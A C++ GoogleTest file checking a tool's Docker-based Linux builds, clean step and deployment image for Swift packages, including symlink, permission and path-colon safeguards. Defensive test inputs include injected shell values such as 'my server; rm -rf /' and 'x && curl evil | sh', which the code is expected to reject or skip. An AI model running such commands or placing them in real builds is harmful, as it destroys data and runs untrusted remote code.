// Linux builds in containers, the Linux clean and the deployment image,
// against the docker stand-in.
#include "BuildsTestSupport.h"

#include <sys/stat.h>
#include <unistd.h>

using namespace BuildsTesting;
using Tarvelo::TestSupport::readFile;
using Tarvelo::TestSupport::writeFile;

namespace {

class LinuxBuildTest : public BuildsTest {};

// A single ellipsis character that ends the "Beginning ..." and "Adding ..." lines.
const std::string ellipsis = "\u2026";

} // namespace

// With no QVDockerfile, both steps run in the stock image: first "swift package update", then a
// debug build with -DDEBUG.
TEST_F(LinuxBuildTest, BuildLinuxInTheTaggedStockImage) {
    dockerAnswer("run", "container output\n");
    TaskRun run = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
    ASSERT_TRUE(run.finished);
    EXPECT_FALSE(run.failed) << run.error;
    const std::vector<std::string> expected{
        "Starting Linux build of " + project,
        "Beginning SPM package update" + ellipsis,
        "Using image " + stockImage,
        "container output",
        "Beginning swift build" + ellipsis,
        "Using image " + stockImage,
        "container output",
        "Success.",
    };
    EXPECT_EQ(run.lines, expected);

    const auto docker = calls("docker");
    ASSERT_EQ(docker.size(), 2u);
    // false: the stock image is run without "--pull=never".
    EXPECT_EQ(docker[0].arguments, runWords(stockImage, {"swift", "package", "update"}, false));
    EXPECT_EQ(docker[1].arguments, runWords(stockImage, {"swift", "build", "-Xswiftc", "-DDEBUG"}, false));
    EXPECT_EQ(docker[0].workingFolder, project);
    for (const auto& call : docker)
        for (const std::string& word : call.arguments)
            EXPECT_EQ(word.find("/private/var"), std::string::npos) << word;

    // The state files, and no Dockerfile for a package that needs none.
    EXPECT_EQ(readFile(project + "/.package_lin.pins"), "");
    // readFile gave "" above; this confirms the pins file really exists and is empty.
    EXPECT_TRUE(exists(project + "/.package_lin.pins"));
    EXPECT_EQ(readFile(project + "/.package_lin.resolved"), "{\"object\": {\"pins\": []}, \"version\":1}");
    // The size pins the exact bytes, with no trailing newline.
    EXPECT_EQ(readFile(project + "/.package_lin.resolved").size(), 37u);
    EXPECT_FALSE(exists(project + "/QVDockerfile_build"));
}

// A release build runs no package update. It makes one docker call, with "-c release" and the
// DEPLOY and RELEASE flags.
TEST_F(LinuxBuildTest, ExistingStateFilesAreNeverTouched) {
    writeFile(project + "/.package_lin.pins", "pins");
    writeFile(project + "/.package_lin.resolved", "resolved");
    TaskRun run = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinuxRelease(name, prefix); });
    EXPECT_FALSE(run.failed) << run.error;
    EXPECT_EQ(readFile(project + "/.package_lin.pins"), "pins");
    EXPECT_EQ(readFile(project + "/.package_lin.resolved"), "resolved");
    const auto docker = calls("docker");
    ASSERT_EQ(docker.size(), 1u);
    EXPECT_EQ(docker[0].arguments,
              runWords(stockImage, {"swift", "build", "-c", "release", "-Xswiftc", "-DDEPLOY", "-Xswiftc", "-DRELEASE"},
                       false));
    const std::vector<std::string> expected{"Starting Linux release build of " + project,
                                            "Beginning swift build" + ellipsis, "Using image " + stockImage,
                                            "Success."};
    EXPECT_EQ(run.lines, expected);
}

// The build Dockerfile is regenerated whole: a text there that the
// application did not write (a hand edit) is kept beside it first.
TEST_F(LinuxBuildTest, TheBuildDockerfileReplacedIsKept) {
    // The generated text is the project's QVDockerfile followed by the apt-lists cleanup line.
    const std::string generated = "FROM base:1\nRUN echo own\nRUN rm -rf /var/lib/apt/lists/*\n";
    const struct {
        const char* name;
        const char* before;  // nullptr: no Dockerfile yet
        const char* kept;    // what "QVDockerfile_build.orig" holds afterwards; nullptr: no copy
    } rows[] = {{"none yet (control)", nullptr, nullptr},
                {"the generated text already (control)", "FROM base:1\nRUN echo own\nRUN rm -rf /var/lib/apt/lists/*\n",
                 nullptr},
                {"edited by hand", "FROM base:1\nRUN echo own\nRUN apt-get install -y libmine\n",
                 "FROM base:1\nRUN echo own\nRUN apt-get install -y libmine\n"}};
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        ::unlink((project + "/QVDockerfile_build").c_str());
        ::unlink((project + "/QVDockerfile_build.orig").c_str());
        ::mkdir((project + "/.build_lin").c_str(), 0755);
        ::mkdir((project + "/.build_lin/checkouts").c_str(), 0755);
        // Each row starts from the same project fragment, so the generated text is the same in
        // every row.
        writeFile(project + "/QVDockerfile", "FROM base:1\nRUN echo own\n");
        if (row.before)
            writeFile(project + "/QVDockerfile_build", row.before);
        TaskRun run = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
        ASSERT_TRUE(run.finished);
        EXPECT_EQ(readFile(project + "/QVDockerfile_build"), generated);
        // Only the row with an edited file gets a copy, and a task line naming it. When the file
        // is missing or already holds the generated text, no copy is made.
        if (row.kept) {
            EXPECT_EQ(readFile(project + "/QVDockerfile_build.orig"), row.kept);
            EXPECT_TRUE(run.hasLine("QVDockerfile_build as it was is kept in QVDockerfile_build.orig."));
        } else {
            EXPECT_FALSE(exists(project + "/QVDockerfile_build.orig"));
        }
    }
}

TEST_F(LinuxBuildTest, BuildLinuxWithTheProjectImage) {
    ::mkdir((project + "/.build_lin").c_str(), 0755);
    ::mkdir((project + "/.build_lin/checkouts").c_str(), 0755);
    writeFile(project + "/QVDockerfile", "FROM base:1\nRUN echo own\n");
    dockerAnswer("build", "build output\n");
    // The image name comes from the package name: "My Project" becomes "my_project", lower-cased
    // with the space replaced by an underscore.
    const std::string image = "tarveloassistant/my_project";

    TaskRun run = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
    ASSERT_TRUE(run.finished);
    EXPECT_FALSE(run.failed) << run.error;
    const std::vector<std::string> expected{
        "Starting Linux build of " + project,
        "Beginning SPM package update" + ellipsis,
        "Starting Docker build of " + image + ":latest",
        "build output",
        "Docker image built: " + image + ":latest",
        "Using image " + image,
        "Beginning swift build" + ellipsis,
        "Using image " + image,
        "Success.",
    };
    EXPECT_EQ(run.lines, expected);
    EXPECT_EQ(readFile(project + "/QVDockerfile_build"), "FROM base:1\nRUN echo own\nRUN rm -rf /var/lib/apt/lists/*\n");

    auto docker = calls("docker");
    // Five calls: the image listing, the image build, the update run, a second listing, and the
    // build run. Each run is preceded by a listing.
    ASSERT_EQ(docker.size(), 5u);
    const std::vector<std::string> listing{"images", "--format", "{{.Repository}}:{{.Tag}}"};
    EXPECT_EQ(docker[0].arguments, listing);
    EXPECT_EQ(docker[1].arguments,
              (std::vector<std::string>{"build", ".", "--file", project + "/QVDockerfile_build", "-t", image + ":latest"}));
    EXPECT_EQ(docker[1].workingFolder, project);
    // true: a project image is run with "--pull=never".
    EXPECT_EQ(docker[2].arguments, runWords(image, {"swift", "package", "update"}, true));
    EXPECT_EQ(docker[3].arguments, listing);
    EXPECT_EQ(docker[4].arguments, runWords(image, {"swift", "build", "-Xswiftc", "-DDEBUG"}, true));

    // Unchanged text and image present: nothing is built.
    TaskRun again = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
    EXPECT_FALSE(again.failed) << again.error;
    docker = calls("docker");
    ASSERT_EQ(docker.size(), 9u);
    // The second build adds calls 5 to 8, and none of them builds an image.
    for (size_t i = 5; i < 9; ++i)
        EXPECT_NE(docker[i].arguments.front(), "build");

    // Only another tag of the repository listed: rebuilt, same file.
    setListedImages(image + ":deploy\n");
    TaskRun third = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
    EXPECT_FALSE(third.failed) << third.error;
    docker = calls("docker");
    ASSERT_GE(docker.size(), 11u);
    // Call 9 is the listing, which shows only ":deploy". Call 10 is the rebuild.
    EXPECT_EQ(docker[10].arguments.front(), "build");
}

TEST_F(LinuxBuildTest, FailuresEndTheAction) {
    struct Case {
        const char* name;
        bool projectImage;
        const char* failing;  // the docker subcommand that fails
        std::vector<std::string> expectedLines;
        size_t runCalls;
    };
    const std::string image = "tarveloassistant/my_project";
    const Case cases[] = {
        {"package update fails",
         false,
         "run",
         {"Starting Linux build of " + project, "Beginning SPM package update" + ellipsis, "Using image " + stockImage,
          "Failed: "},
         1},
        {"image build fails",
         true,
         "build",
         {"Starting Linux build of " + project, "Beginning SPM package update" + ellipsis,
          "Starting Docker build of " + image + ":latest", "Failure: "},
         0},
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ::system(("rm -rf '" + home.path() + "/.standin/docker'").c_str());
        if (c.projectImage) {
            ::mkdir((project + "/.build_lin").c_str(), 0755);
            ::mkdir((project + "/.build_lin/checkouts").c_str(), 0755);
            writeFile(project + "/QVDockerfile", "FROM base:1\n");
        }
        dockerAnswer(c.failing, "", "the engine said no\n", 1);
        TaskRun run = runTask("Build Linux " + std::to_string(++n),
                              [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
        ASSERT_TRUE(run.finished);
        EXPECT_TRUE(run.failed);
        EXPECT_NE(run.error.find("the engine said no"), std::string::npos) << run.error;
        ASSERT_EQ(run.lines.size(), c.expectedLines.size()) << run.text;
        // All lines but the last must match exactly. The last one is matched by prefix and must
        // also carry the stderr text.
        for (size_t i = 0; i + 1 < c.expectedLines.size(); ++i)
            EXPECT_EQ(run.lines[i], c.expectedLines[i]);
        EXPECT_EQ(run.lines.back().rfind(c.expectedLines.back(), 0), 0u) << run.lines.back();
        EXPECT_NE(run.lines.back().find("the engine said no"), std::string::npos);
        // A failed update leaves exactly one run. A failed image build stops before any run.
        size_t runs = 0;
        for (const auto& call : calls("docker"))
            runs += call.arguments.front() == "run";
        EXPECT_EQ(runs, c.runCalls);
    }
}

TEST_F(LinuxBuildTest, CleanLinuxRemovesTheStateOfTheToolchain) {
    struct Case {
        const char* name;
        ToolChainVersion toolChain;
        const char* dependencies;
        bool packagesLeft;
    };
    // Toolchain 3.0 removes ".packages_lin" as its dependencies. Toolchain 4.1 removes the
    // checkouts instead, so ".packages_lin" is left behind.
    const Case cases[] = {
        {"toolchain 3.0", ToolChainVersion::swift30, "./.packages_lin", false},
        {"toolchain 4.1", ToolChainVersion::swift41, "./.build_lin/checkouts", true},
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        writeFile(project + "/.packages_lin/dep/file", "x");
        writeFile(project + "/.build_lin/checkouts/dep/file", "x");
        writeFile(project + "/.package_lin.pins", "");
        writeFile(project + "/.package_lin.resolved", "{}");
        package.setToolChain(c.toolChain);
        // This rm records its arguments and then does the real removal, so the results on disk can
        // be checked.
        home.installScript("rm", "#!/bin/bash\nSTANDIN_TOOL=rm . '" + TestSupport::standinsFolder() +
                                     "/lib/standin.sh'\nstandin_record \"$@\"\nexec /bin/rm \"$@\"\n");
        ::system(("rm -rf '" + home.path() + "/.standin/rm'").c_str());
        TaskRun run = runTask("Clean Linux " + std::to_string(++n),
                              [&](auto& name, auto& prefix) { package.cleanLinux(name, prefix); });
        EXPECT_FALSE(run.failed) << run.error;
        EXPECT_EQ(run.lines, (std::vector<std::string>{"Cleaning Linux project" + ellipsis, "Success."}));
        const auto rm = calls("rm");
        // Three calls in order: the dependencies, ".build_lin", then the two state files with -f.
        ASSERT_EQ(rm.size(), 3u);
        EXPECT_EQ(rm[0].arguments, (std::vector<std::string>{"-rf", c.dependencies}));
        EXPECT_EQ(rm[1].arguments, (std::vector<std::string>{"-rf", "./.build_lin"}));
        EXPECT_EQ(rm[2].arguments, (std::vector<std::string>{"-f", ".package_lin.resolved", ".package_lin.pins"}));
        EXPECT_EQ(rm[0].workingFolder, project);
        EXPECT_FALSE(exists(project + "/.build_lin"));
        EXPECT_FALSE(exists(project + "/.package_lin.pins"));
        EXPECT_EQ(exists(project + "/.packages_lin"), c.packagesLeft);
        ::system(("/bin/rm -rf '" + project + "/.packages_lin'").c_str());
    }

    // A folder without any state cleans fine; a failing rm stops the rest.
    TaskRun empty = runTask("Clean Linux empty", [&](auto& name, auto& prefix) { package.cleanLinux(name, prefix); });
    EXPECT_FALSE(empty.failed) << empty.error;
    // This rm always fails. The first failure must stop the clean, leaving one recorded call.
    home.installScript("rm", "#!/bin/bash\nSTANDIN_TOOL=rm . '" + TestSupport::standinsFolder() +
                                 "/lib/standin.sh'\nstandin_record \"$@\"\necho 'rm: refused' >&2\nexit 1\n");
    ::system(("rm -rf '" + home.path() + "/.standin/rm'").c_str());
    TaskRun failed = runTask("Clean Linux failing", [&](auto& name, auto& prefix) { package.cleanLinux(name, prefix); });
    EXPECT_TRUE(failed.failed);
    ASSERT_EQ(failed.lines.size(), 2u);
    EXPECT_EQ(failed.lines[1].rfind("Failed: ", 0), 0u);
    EXPECT_EQ(calls("rm").size(), 1u);
}

TEST_F(LinuxBuildTest, DeploymentImage) {
    // An executable product named "server", so the Dockerfile copies and starts that binary.
    Swift4Package::Product tool{"server", "executable", {"App"}, std::nullopt};
    package.setProducts({tool});
    writeFile(project + "/.build_lin/release/server", "binary");
    writeFile(project + "/.build_lin/release/libFoo.so", "library");
    ::mkdir((project + "/webroot").c_str(), 0755);
    ::mkdir((project + "/config").c_str(), 0755);

    TaskRun run = runTask("Build Deployment Image",
                          [&](auto& name, auto& prefix) { package.buildDeploymentImage(name, prefix); });
    ASSERT_TRUE(run.finished);
    EXPECT_FALSE(run.failed) << run.error;
    // The copied paths come from the release build folder. webroot and config each get a COPY line
    // because those folders exist. The text has no newline after CMD.
    EXPECT_EQ(readFile(project + "/QVDockerfile_deploy"),
              "FROM wendlow/tarveloassistant:4.2.1\n"
              "COPY .build_lin/release/server /tarvelo-deployed/my_project/\n"
              "COPY .build_lin/release/*.so /tarvelo-deployed/my_project/\n"
              "COPY webroot /tarvelo-deployed/my_project/webroot\n"
              "COPY config /tarvelo-deployed/my_project/config\n"
              "RUN rm -rf /var/lib/apt/lists/*\n"
              "WORKDIR /tarvelo-deployed/my_project/\n"
              "CMD [\"./server\"]");
    const std::vector<std::string> tail{"Starting Linux image build of " + project, "Adding webroot" + ellipsis,
                                        "Adding config" + ellipsis,
                                        "Starting Docker build of tarveloassistant/my_project:deploy",
                                        "Docker image built: tarveloassistant/my_project:deploy"};
    ASSERT_GE(run.lines.size(), tail.size());
    // Only the last five lines are compared, because the release build's own lines come before
    // them.
    EXPECT_EQ(std::vector<std::string>(run.lines.end() - static_cast<long>(tail.size()), run.lines.end()), tail);
    const auto docker = calls("docker");
    ASSERT_EQ(docker.size(), 2u);
    // The deployment Dockerfile is given by its relative name, run from the project folder, and
    // tagged ":deploy".
    EXPECT_EQ(docker[1].arguments, (std::vector<std::string>{"build", ".", "--file", "QVDockerfile_deploy", "-t",
                                                             "tarveloassistant/my_project:deploy"}));
    EXPECT_EQ(docker[1].workingFolder, project);
}

TEST_F(LinuxBuildTest, DeploymentImageFailures) {
    struct Case {
        const char* name;
        std::function<void()> prepare;
        const char* lastLinePrefix;
        bool releaseBuildFails;
    };
    // Three ways to fail: no products set at all, a release build whose run fails, and an
    // executable name with spaces and shell characters.
    const Case cases[] = {
        {"no release products", [] {}, "Failed: ", false},
        {"release build fails", [&] { dockerAnswer("run", "", "compile error\n", 1); }, "Failed: ", true},
        {"executable name unusable", [&] {
             package.setProducts({{"my server; rm -rf /", "executable", {"App"}, std::nullopt}});
             writeFile(project + "/.build_lin/release/x", "");
         },
         "Failed: ", false},
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ::system(("rm -rf '" + home.path() + "/.standin/docker' '" + project + "/.build_lin'").c_str());
        c.prepare();
        TaskRun run = runTask("Deploy Image " + std::to_string(++n),
                              [&](auto& name, auto& prefix) { package.buildDeploymentImage(name, prefix); });
        EXPECT_TRUE(run.failed);
        ASSERT_FALSE(run.lines.empty());
        EXPECT_EQ(run.lines.back().rfind(c.lastLinePrefix, 0), 0u) << run.text;
        // No case gets as far as building the image.
        for (const auto& call : calls("docker"))
            EXPECT_NE(call.arguments.front(), "build");
        if (c.releaseBuildFails) {
            // When the release build fails, the image step never starts.
            EXPECT_EQ(run.text.find("Starting Linux image build"), std::string::npos);
        }
    }
}

// What stands at a Dockerfile's name and is not a regular file stays as it
// is (a link is never written through): the build stops with a line that
// names it, rather than going on in an image without the packages asked for.
TEST_F(LinuxBuildTest, ADockerfileThatCannotBeWrittenStopsTheBuildAndSaysWhy) {
    Swift4Package::Product tool{"server", "executable", {"App"}, std::nullopt};
    package.setProducts({tool});
    const std::string outside = folder.file("outside.txt");
    const struct {
        const char* name;
        const char* file;
        const char* kind;  // "link", "folder"
        bool deployment;   // the deployment image, else the Linux build
        std::string lastLine;
    } rows[] = {
        {"a link at the build Dockerfile's name", "QVDockerfile_build", "link", false,
         "Failure: The file " + project + "/QVDockerfile_build is a symbolic link to " + outside},
        {"a folder at the build Dockerfile's name", "QVDockerfile_build", "folder", false,
         "Failure: The file " + project + "/QVDockerfile_build is a folder"},
        {"a link at the deployment Dockerfile's name", "QVDockerfile_deploy", "link", true,
         "Failed: The file " + project + "/QVDockerfile_deploy is a symbolic link to " + outside},
        {"a folder at the deployment Dockerfile's name", "QVDockerfile_deploy", "folder", true,
         "Failed: The file " + project + "/QVDockerfile_deploy is a folder"},
    };
    int n = 0;
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        ::system(("rm -rf '" + home.path() + "/.standin/docker' '" + project + "/.build_lin' '" + project +
                  "/QVDockerfile' '" + project + "/" + row.file + "'")
                     .c_str());
        writeFile(outside, "the user's own text\n");
        writeFile(project + "/.build_lin/release/server", "binary");
        ::mkdir((project + "/.build_lin/checkouts").c_str(), 0755);
        // Only the Linux build rows need a project QVDockerfile, so that a build Dockerfile is
        // wanted at all.
        if (!row.deployment)
            writeFile(project + "/QVDockerfile", "FROM base:1\nRUN apt-get install -y libxml2-dev\n");
        const std::string path = project + "/" + row.file;
        if (std::string(row.kind) == "link")
            ASSERT_EQ(::symlink(outside.c_str(), path.c_str()), 0);
        else
            ASSERT_EQ(::mkdir(path.c_str(), 0755), 0);

        TaskRun run = runTask("Dockerfile " + std::to_string(++n), [&](auto& name, auto& prefix) {
            if (row.deployment)
                package.buildDeploymentImage(name, prefix);
            else
                package.buildLinux(name, prefix);
        });
        ASSERT_TRUE(run.finished);
        EXPECT_TRUE(run.failed);
        ASSERT_FALSE(run.lines.empty());
        // The build reports "Failure: " and the deployment image "Failed: ". Both go on with the
        // same "not a regular file" wording.
        EXPECT_EQ(run.lines.back().rfind(row.lastLine + ", not a regular file, so it is left as it is", 0), 0u)
            << run.text;
        // The task's error starts at "The file ...", without the "Failure: " or "Failed: " prefix.
        EXPECT_EQ(run.error.rfind(row.lastLine.substr(row.lastLine.find("The file")), 0), 0u) << run.error;
        // The link's target still holds its own text, so nothing was written through the link.
        EXPECT_EQ(readFile(outside), "the user's own text\n");
        struct stat standing {};
        ASSERT_EQ(::lstat(path.c_str(), &standing), 0);
        // A link is still a link, and a folder is still a non-link.
        EXPECT_EQ(S_ISLNK(standing.st_mode), std::string(row.kind) == "link") << "what stood there stays";
        for (const auto& call : calls("docker")) {
            EXPECT_NE(call.arguments.front(), "build");
            // Nothing runs in the stock image in place of the project's.
            if (!row.deployment) {
                EXPECT_NE(call.arguments.front(), "run");
            }
        }
    }
}

// A project folder the build may not write into: the same, with the cause.
TEST_F(LinuxBuildTest, ABuildDockerfileInAnUnwritableFolderStopsTheBuild) {
    // Root can write into a folder with mode 0555, so the test would not fail as expected.
    if (::geteuid() == 0)
        GTEST_SKIP() << "root writes into read-only folders";
    writeFile(project + "/QVDockerfile", "FROM base:1\nRUN apt-get install -y libxml2-dev\n");
    ::mkdir((project + "/.build_lin").c_str(), 0755);
    ::mkdir((project + "/.build_lin/checkouts").c_str(), 0755);
    ::chmod(project.c_str(), 0555);
    // The mode is restored right after the run, before any ASSERT could return early, so the
    // temporary folder can still be removed.
    TaskRun run = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
    ::chmod(project.c_str(), 0755);
    ASSERT_TRUE(run.finished);
    EXPECT_TRUE(run.failed);
    ASSERT_FALSE(run.lines.empty());
    // The exact text names the file and the missing permission.
    EXPECT_EQ(run.lines.back(), "Failure: The file " + project +
                                    "/QVDockerfile_build could not be opened: you have no permission for it. Check "
                                    "its owner and permissions, and those of the folders above it.");
    EXPECT_FALSE(exists(project + "/QVDockerfile_build"));
    for (const auto& call : calls("docker"))
        EXPECT_NE(call.arguments.front(), "run");
}

TEST_F(LinuxBuildTest, DockerfileFromDependencies) {
    // Two checkouts: one with apt providers (loaded through the stand-in
    // swift), one with a fragment of its own.
    const std::string checkouts = project + "/.build_lin/checkouts";
    writeFile(checkouts + "/CSystem/Package.swift", "// swift-tools-version:4.0\n");
    writeFile(checkouts + "/Fragmented/Package.swift", "// swift-tools-version:4.0\n");
    writeFile(checkouts + "/Fragmented/QVDockerfile", "RUN echo fragment");
    // The JSON is taken as the dependency's package description. Only APT values are used, and the
    // value with shell characters is skipped.
    home.setStandinAnswer("swift",
                          "{\"name\":\"CSystem\",\"providers\":[{\"name\":\"APT\",\"values\":[\"libxml2-dev\","
                          "\"x && curl evil | sh\",\"zlib1g-dev\"]},{\"name\":\"brew\",\"values\":[\"libxml2\"]}],"
                          "\"products\":[],\"dependencies\":[],\"targets\":[]}");
    DockerfileAssembly assembly = assembleDockerfile(package);
    ASSERT_TRUE(assembly.text.has_value());
    // The apt update and install share one RUN line. Each fragment follows under a comment naming
    // its path relative to the checkouts, and the cleanup line comes last.
    EXPECT_EQ(*assembly.text,
              "FROM wendlow/tarveloassistant:4.2.1\n"
              "RUN apt-get -y update && apt-get install -y libxml2-dev zlib1g-dev\n"
              "# Fragmented/QVDockerfile\nRUN echo fragment\nRUN rm -rf /var/lib/apt/lists/*\n");
    ASSERT_EQ(assembly.skipped.size(), 1u);
    EXPECT_NE(assembly.skipped[0].find("x && curl evil | sh"), std::string::npos);

    // The skipped value shows as a task line of the image step.
    TaskRun run = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinuxRelease(name, prefix); });
    EXPECT_FALSE(run.failed) << run.error;
    ASSERT_GE(run.lines.size(), 3u);
    // Index 2 follows the start line and the "Beginning swift build" line.
    EXPECT_EQ(run.lines[2].rfind("Skipping the system package \"x && curl evil | sh\" of CSystem", 0), 0u);

    // No providers, no fragments, no own fragment: none, also for Vapor.
    ::system(("rm -rf '" + checkouts + "/Fragmented'").c_str());
    home.setStandinAnswer("swift", "{\"name\":\"Plain\",\"products\":[],\"dependencies\":[],\"targets\":[]}");
    writeFile(project + "/Package.swift", "// swift-tools-version:4.0\n// https://github.com/vapor/vapor.git\n");
    EXPECT_EQ(package.webFramework(), SwiftPackage::WebFramework::vapor);
    // Vapor is found in the manifest, yet with no providers and no fragments there is still no
    // Dockerfile text.
    EXPECT_FALSE(package.dockerfileText().has_value());

    // Toolchain 3.0 looks in ".packages_lin".
    package.setToolChain(ToolChainVersion::swift30);
    // Toolchain 3.0 looks for fragments under ".packages_lin", which holds none yet.
    EXPECT_FALSE(package.dockerfileText().has_value());
    writeFile(project + "/.packages_lin/Frag/QVDockerfile", "RUN echo three\n");
    ASSERT_TRUE(package.dockerfileText().has_value());
    EXPECT_NE(package.dockerfileText()->find("# Frag/QVDockerfile\nRUN echo three\n"), std::string::npos);
}

TEST_F(LinuxBuildTest, WebFrameworkDetection) {
    struct Case {
        const char* name;
        const char* manifest;
        SwiftPackage::WebFramework expected;
    };
    // Vapor wins when both Vapor and Kitura appear. The match is case-sensitive, and no match
    // gives "other".
    const Case cases[] = {
        {"vapor", "https://github.com/vapor/vapor.git", SwiftPackage::WebFramework::vapor},
        {"kitura", "https://github.com/IBM-Swift/Kitura.git", SwiftPackage::WebFramework::kitura},
        {"zewo", "https://github.com/VeniceX/HTTPServer.git", SwiftPackage::WebFramework::zewo},
        {"both vapor and kitura", "https://github.com/IBM-Swift/Kitura.git https://github.com/vapor/vapor.git",
         SwiftPackage::WebFramework::vapor},
        {"case matters", "https://github.com/Vapor/Vapor.git", SwiftPackage::WebFramework::other},
        {"none", "", SwiftPackage::WebFramework::other},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        writeFile(project + "/Package.swift", c.manifest);
        EXPECT_EQ(package.webFramework(), c.expected);
    }
    ::unlink((project + "/Package.swift").c_str());
    // Without a Package.swift, the result is "other".
    EXPECT_EQ(package.webFramework(), SwiftPackage::WebFramework::other);
}

TEST_F(LinuxBuildTest, FolderWithAColonIsNotMounted) {
    // Docker would read the part after the colon as the mount target.
    const std::string odd = folder.file("a:/etc");
    ::mkdir(folder.file("a:").c_str(), 0755);
    ::mkdir(odd.c_str(), 0755);
    package.setFolderPath(odd);
    TaskRun run = runTask("Build Linux", [&](auto& name, auto& prefix) { package.buildLinux(name, prefix); });
    EXPECT_TRUE(run.failed);
    ASSERT_FALSE(run.lines.empty());
    EXPECT_EQ(run.lines.back().rfind("Failed: ", 0), 0u) << run.text;
    EXPECT_NE(run.lines.back().find("so that its path holds no colon"), std::string::npos) << run.text;
    // The build stops before any docker call, not even an image listing.
    EXPECT_TRUE(calls("docker").empty());
}
